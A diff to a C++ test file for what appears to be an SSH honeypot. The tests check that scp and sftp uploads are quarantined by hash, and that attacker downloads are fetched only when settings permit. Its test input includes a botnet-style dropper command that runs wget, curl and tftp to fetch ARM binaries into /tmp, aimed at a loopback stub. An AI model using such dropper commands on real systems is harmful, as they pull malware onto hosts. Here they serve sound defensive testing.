@@ -5,6 +5,7 @@
 #include "decoys/listener_manager.h"
 
 #include "core/app_files.h"
+#include "core/sha256.h"
 #include "decoys/decoy_test_util.h"
 #include "decoys/protocols/telnet.h"
 #include "decoys/shell/machine.h"
@@ -15,6 +16,11 @@
 #include <nlohmann/json.hpp>
 
 #include <csignal>
+#include <sys/socket.h>
+#include <netinet/in.h>
+#include <thread>
+#include <mutex>
+#include <atomic>
 #include <fcntl.h>
 #include <poll.h>
 #include <sys/stat.h>
@@ -216,6 +222,74 @@ TEST_F(ShellClients, SshExecRunsOneCommand) {
     EXPECT_EQ(check_recording(events[0]), r.output);
 }
 
+// scp's old protocol (-O), scp over SFTP (OpenSSH 9's default) and sftp's put: each file
+// lands in the quarantine under its hash, in `uploads`, and in the session's files.
+TEST_F(ShellClients, ScpAndSftpUploadsAreQuarantined) {
+    std::string bytes;
+    for (std::size_t i = 0; i < 200'000; ++i) // more than one SFTP write and one channel window
+        bytes += static_cast<char>((i * 2654435761u) >> 13);
+    bytes.replace(0, 4,
+                  "\x7f"
+                  "ELF");
+    const auto local = app_dir.path() / "payload.bin";
+    test::write_file(local, bytes);
+    const std::string hash = sha256_hex_of(bytes);
+    const std::vector<std::string> ssh_options = {"-P", "22",
+                                                  "-o", "StrictHostKeyChecking=no",
+                                                  "-o", "UserKnownHostsFile=/dev/null",
+                                                  "-o", "LogLevel=ERROR",
+                                                  "-o", "PubkeyAuthentication=no"};
+    const auto batch = app_dir.path() / "batch";
+    test::write_file(batch, "put " + local.string() + " /tmp/kit.bin\nls -l /tmp\n");
+    struct Case {
+        const char* name;
+        std::vector<std::string> tool;
+        std::string target;
+        std::string via;
+        std::string command; // what `commands` shows
+    } cases[] = {
+        {"scp -O", {"scp", "-O"}, "root@127.0.0.1:/tmp/", "scp", "scp -t /tmp/"},
+        {"scp over sftp", {"scp", "-s"}, "root@127.0.0.1:/tmp/", "sftp", ""},
+        {"sftp put", {"sftp", "-o", "BatchMode=no", "-b", batch.string()}, "root@127.0.0.1", "sftp", ""},
+    };
+    std::size_t sessions = 0;
+    for (const auto& c : cases) {
+        SCOPED_TRACE(c.name);
+        std::vector<std::string> argv = {"sshpass", "-p", "admin"};
+        argv.insert(argv.end(), c.tool.begin(), c.tool.end());
+        argv.insert(argv.end(), ssh_options.begin(), ssh_options.end());
+        if (c.tool[0] == "scp")
+            argv.push_back(local.string());
+        argv.push_back(c.target);
+        const Ran r = run(argv);
+        EXPECT_EQ(r.status, 0) << r.output;
+        const std::string name = c.tool[0] == "sftp" ? "kit.bin" : "payload.bin";
+        if (c.tool[0] == "sftp") { // the listing after the put shows it with its size
+            EXPECT_NE(r.output.find(std::to_string(bytes.size()) + " Jan  8 10:02 " + name), std::string::npos)
+                << r.output;
+        }
+        const auto events = wait_events(++sessions); // the day's lines so far
+        ASSERT_EQ(events.size(), sessions);
+        const Json& e = events.back();
+        ASSERT_EQ(e["uploads"].size(), 1u) << e.dump();
+        const Json& u = e["uploads"][0];
+        EXPECT_EQ(u["name"], name);
+        EXPECT_EQ(u["path"], "/tmp/" + name);
+        EXPECT_EQ(u["via"], c.via);
+        EXPECT_EQ(u["size"], bytes.size());
+        EXPECT_EQ(u["sha256"], hash);
+        EXPECT_EQ(u["quarantined"], true);
+        EXPECT_EQ(e["commands"], c.command.empty() ? Json::array() : Json::array({c.command}));
+        const auto kept = app_dir.path() / "quarantine" / hash;
+        struct stat info {};
+        ASSERT_EQ(::stat(kept.c_str(), &info), 0);
+        EXPECT_EQ(info.st_mode & 0777, 0600u);
+        EXPECT_EQ(test::read_file(kept), bytes);
+    }
+    // Three uploads of the same bytes: one file.
+    EXPECT_EQ(std::distance(std::filesystem::directory_iterator(app_dir.path() / "quarantine"), {}), 1);
+}
+
 TEST_F(ShellClients, SshWrongPasswordIsStillRefused) {
     const Ran r = run({"sshpass", "-p", "nope", "ssh", "-p", "22", "-o", "StrictHostKeyChecking=no", "-o",
                        "UserKnownHostsFile=/dev/null", "-o", "LogLevel=ERROR", "-o", "PubkeyAuthentication=no", "-o",
@@ -267,6 +341,155 @@ expect eof
     EXPECT_EQ(e["downloads"], Json::array({"tftp://10.0.0.5/m.arm"}));
     const std::string seen = check_recording(e);
     EXPECT_NE(seen.find("/bin/busybox ECCHI\r\nECCHI: applet not found\r\nroot@web01:~# "), std::string::npos) << seen;
+}
+
+// A small HTTP server on loopback inside the test's namespace: counts the connections it
+// takes, serves `BINARY` at /bins/x.arm7 and redirects /r there.
+class HttpStub {
+public:
+    static constexpr const char* BINARY = "\x7f"
+                                          "ELF fetched payload";
+
+    explicit HttpStub(int port) {
+        fd = ::socket(AF_INET, SOCK_STREAM | SOCK_CLOEXEC, 0);
+        const int on = 1;
+        ::setsockopt(fd, SOL_SOCKET, SO_REUSEADDR, &on, sizeof on);
+        sockaddr_in address{};
+        address.sin_family = AF_INET;
+        address.sin_port = htons(static_cast<std::uint16_t>(port));
+        address.sin_addr.s_addr = htonl(INADDR_LOOPBACK);
+        ready = ::bind(fd, reinterpret_cast<sockaddr*>(&address), sizeof address) == 0 && ::listen(fd, 16) == 0;
+        if (ready)
+            thread = std::thread([this] { serve(); });
+    }
+    ~HttpStub() {
+        stopping = true;
+        if (thread.joinable())
+            thread.join();
+        ::close(fd);
+    }
+    bool ready = false;
+    std::atomic<int> connections{0};
+    std::vector<std::string> paths() {
+        std::lock_guard guard(lock);
+        return seen;
+    }
+
+private:
+    void serve() {
+        while (!stopping) {
+            pollfd p{fd, POLLIN, 0};
+            if (::poll(&p, 1, 50) <= 0)
+                continue;
+            const int client = ::accept4(fd, nullptr, nullptr, SOCK_CLOEXEC);
+            if (client < 0)
+                continue;
+            ++connections;
+            std::string request;
+            char buf[2048];
+            while (request.find("\r\n\r\n") == std::string::npos) {
+                pollfd c{client, POLLIN, 0};
+                if (::poll(&c, 1, 2000) <= 0)
+                    break;
+                const ssize_t n = ::read(client, buf, sizeof buf);
+                if (n <= 0)
+                    break;
+                request.append(buf, static_cast<std::size_t>(n));
+            }
+            const std::size_t start = request.find(' ') + 1;
+            const std::string path = request.substr(start, request.find(' ', start) - start);
+            {
+                std::lock_guard guard(lock);
+                seen.push_back(path);
+            }
+            const std::string body = BINARY;
+            const std::string answer =
+                path == "/r" ? "HTTP/1.0 302 Found\r\nLocation: /bins/x.arm7\r\nContent-Length: 0\r\n\r\n"
+                : path == "/bins/x.arm7"
+                    ? "HTTP/1.0 200 OK\r\nContent-Length: " + std::to_string(body.size()) + "\r\n\r\n" + body
+                    : "HTTP/1.0 404 Not Found\r\nContent-Length: 0\r\n\r\n";
+            (void)!::write(client, answer.data(), answer.size());
+            ::close(client);
+        }
+    }
+    int fd = -1;
+    std::atomic<bool> stopping{false};
+    std::mutex lock;
+    std::vector<std::string> seen;
+    std::thread thread;
+};
+
+// fetch_downloads: off, nothing is ever fetched; on, http addresses are fetched into the
+// quarantine (following redirects) and the event waits for them; loopback and private
+// addresses only when the settings allow them, never by default.
+TEST(ShellFetches, OnlyWhenAskedAndNeverInwardsByDefault) {
+    for (const char* tool : {"ssh", "sshpass"}) {
+        if (!have(tool))
+            GTEST_SKIP() << tool << " is missing (scripts/bootstrap installs it)";
+    }
+    const std::string hash = sha256_hex_of(HttpStub::BINARY);
+    const std::string command = "cd /tmp; wget http://127.0.0.1:8081/bins/x.arm7; curl -O http://127.0.0.1:8081/r; "
+                                "tftp -g -r t 127.0.0.1";
+    struct Case {
+        const char* name;
+        const char* fetch; // the fetch_downloads member, "" for none
+        int connections;
+        std::vector<std::string> paths;
+        bool fetched;
+    } cases[] = {
+        {"absent", "", 0, {}, false},
+        {"false", R"(, "fetch_downloads": false)", 0, {}, false},
+        {"on, loopback refused", R"(, "fetch_downloads": true)", 0, {}, false},
+        {"on, private allowed",
+         R"(, "fetch_downloads": {"seconds": 10, "private_addresses": true})",
+         3,
+         {"/bins/x.arm7", "/r", "/bins/x.arm7"},
+         true},
+    };
+    std::size_t sessions = 0;
+    test::TempAppDir app_dir{"vantrel-fetch-"};
+    for (const auto& c : cases) {
+        SCOPED_TRACE(c.name);
+        HttpStub server(8081);
+        ASSERT_TRUE(server.ready);
+        const std::string settings = std::string(R"({"shell_logins": {"pairs": [["root", "admin"]]})") + c.fetch + "}";
+        DecoyOptions options;
+        options.mode = decoys::DecoyMode::interactive;
+        options.persona = decoys::find_persona("debian-12");
+        options.shell = shell_service(settings.c_str());
+        HoneypotListenerManager manager(options);
+        if (!manager.listen_port(22).ok)
+            GTEST_SKIP() << "cannot listen on port 22; " << netns_problem;
+        const Ran r = run({"sshpass", "-p", "admin", "ssh", "-p", "22", "-o", "StrictHostKeyChecking=no", "-o",
+                           "UserKnownHostsFile=/dev/null", "-o", "LogLevel=ERROR", "-o", "PubkeyAuthentication=no",
+                           "root@127.0.0.1", command});
+        const auto events = wait_events(++sessions);
+        ASSERT_EQ(events.size(), sessions);
+        const Json& e = events.back();
+        EXPECT_EQ(e["downloads"],
+                  Json::array({"http://127.0.0.1:8081/bins/x.arm7", "http://127.0.0.1:8081/r", "tftp://127.0.0.1/t"}));
+        std::this_thread::sleep_for(200ms); // a fetch that should not be there has had its moment
+        EXPECT_EQ(server.connections, c.connections);
+        EXPECT_EQ(server.paths(), c.paths);
+        if (c.fetch[0] == '\0' || std::string(c.fetch).find("false") != std::string::npos) {
+            EXPECT_EQ(e["uploads"], Json::array()) << e.dump();
+            continue;
+        }
+        // tftp is only recorded: two entries, in the order the fetches ended.
+        ASSERT_EQ(e["uploads"].size(), 2u) << e.dump();
+        for (const Json& u : e["uploads"]) {
+            EXPECT_EQ(u["via"], "fetch");
+            if (c.fetched) {
+                EXPECT_EQ(u["sha256"], hash) << u.dump();
+                EXPECT_EQ(u["quarantined"], true);
+                EXPECT_EQ(test::read_file(app_dir.path() / "quarantine" / hash), HttpStub::BINARY);
+            } else {
+                EXPECT_FALSE(u.contains("sha256"));
+                EXPECT_NE(u["error"].get<std::string>().find("internal address"), std::string::npos) << u.dump();
+            }
+        }
+        EXPECT_EQ(e["uploads"][0]["name"], e["uploads"][0]["url"] == "http://127.0.0.1:8081/r" ? "r" : "x.arm7");
+    }
 }
 
 TEST(ShellSettingsFile, TheProgramsSettingsLetTheLoginIn) {
